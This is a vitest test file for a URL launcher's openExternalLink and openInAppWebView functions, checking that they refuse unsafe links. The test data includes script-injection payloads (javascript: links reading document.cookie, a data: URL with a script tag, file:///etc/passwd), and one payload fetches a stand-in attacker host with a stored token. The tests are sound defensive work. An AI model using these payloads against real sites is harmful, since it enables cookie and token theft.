import { afterEach, describe, expect, it } from 'vitest';
import { captureLog, setLogSink, stopCapture } from '../core/utils/logger';
import { openExternalLink, openInAppWebView, useExternalOpener } from './urlLauncher';

setLogSink(() => {});

describe('openExternalLink', () => {
  let restore: () => void = () => {};
  afterEach(() => {
    restore();
    stopCapture();
  });

  it.each<[string, string, string | null]>([
    ['a web page', 'https://example.com/a?b=1', 'https://example.com/a?b=1'],
    ['plain http', 'http://example.com', 'http://example.com/'],
    ['surrounding spaces are trimmed', '  https://example.com/x  ', 'https://example.com/x'],
    ['mail', 'mailto:team@example.com', 'mailto:team@example.com'],
    ['telephone', 'tel:+966500000000', 'tel:+966500000000'],
    ['capital scheme', 'HTTPS://Example.com', 'https://example.com/'],
    ['script link', 'javascript:alert(document.cookie)', null],
    ['script link in capitals', 'JavaScript:alert(1)', null],
    ['script link broken by a tab', 'java\tscript:alert(1)', null],
    ['script link after spaces', '   javascript:alert(1)', null],
    ['data link', 'data:text/html,<script>alert(1)</script>', null],
    ['blob link', 'blob:https://example.com/uuid', null],
    ['file link', 'file:///etc/passwd', null],
    ['app-internal scheme', 'intent://scan/#Intent;scheme=zxing;end', null],
    ['no scheme', 'example.com', null],
    ['empty', '', null],
  ])('%s', async (_name, url, opened) => {
    const seen: string[] = [];
    restore = useExternalOpener((href) => seen.push(href));
    const log = captureLog();
    expect(await openExternalLink(url)).toBe(opened !== null);
    expect(seen).toEqual(opened === null ? [] : [opened]);
    if (opened === null) expect(log.some((l) => l.startsWith('[UrlLauncher] Link not opened'))).toBe(true);
  });

  it('opens in a new context without a way back into the app', async () => {
    const calls: unknown[][] = [];
    const original = globalThis.window;
    // The web opener is the real one here; only window.open is stood in for.
    (globalThis as { window?: unknown }).window = { open: (...args: unknown[]) => calls.push(args) };
    try {
      expect(await openExternalLink('https://example.com')).toBe(true);
    } finally {
      (globalThis as { window?: unknown }).window = original;
    }
    expect(calls).toEqual([['https://example.com/', '_blank', 'noopener,noreferrer']]);
  });

  it('never logs more of a refused link than its scheme', async () => {
    restore = useExternalOpener(() => {});
    const log = captureLog();
    await openExternalLink('javascript:fetch("https://evil.example/?t="+localStorage.token)');
    expect(log.join('\n')).not.toContain('evil.example');
    expect(log.join('\n')).toContain('(javascript:)');
  });
});

describe('openInAppWebView', () => {
  it.each<[string, string | null]>([
    ['https://example.com/a', 'https://example.com/a'],
    ['http://example.com', 'http://example.com/'],
    ['mailto:team@example.com', null],
    ['javascript:alert(1)', null],
    ['https://javascript:alert(1)', null],
  ])('%s', async (url, expected) => {
    const opened: string[] = [];
    const restore = useExternalOpener((href) => opened.push(href));
    try {
      expect(await openInAppWebView(url)).toBe(expected !== null);
    } finally {
      restore();
    }
    expect(opened).toEqual(expected === null ? [] : [expected]);
  });
});
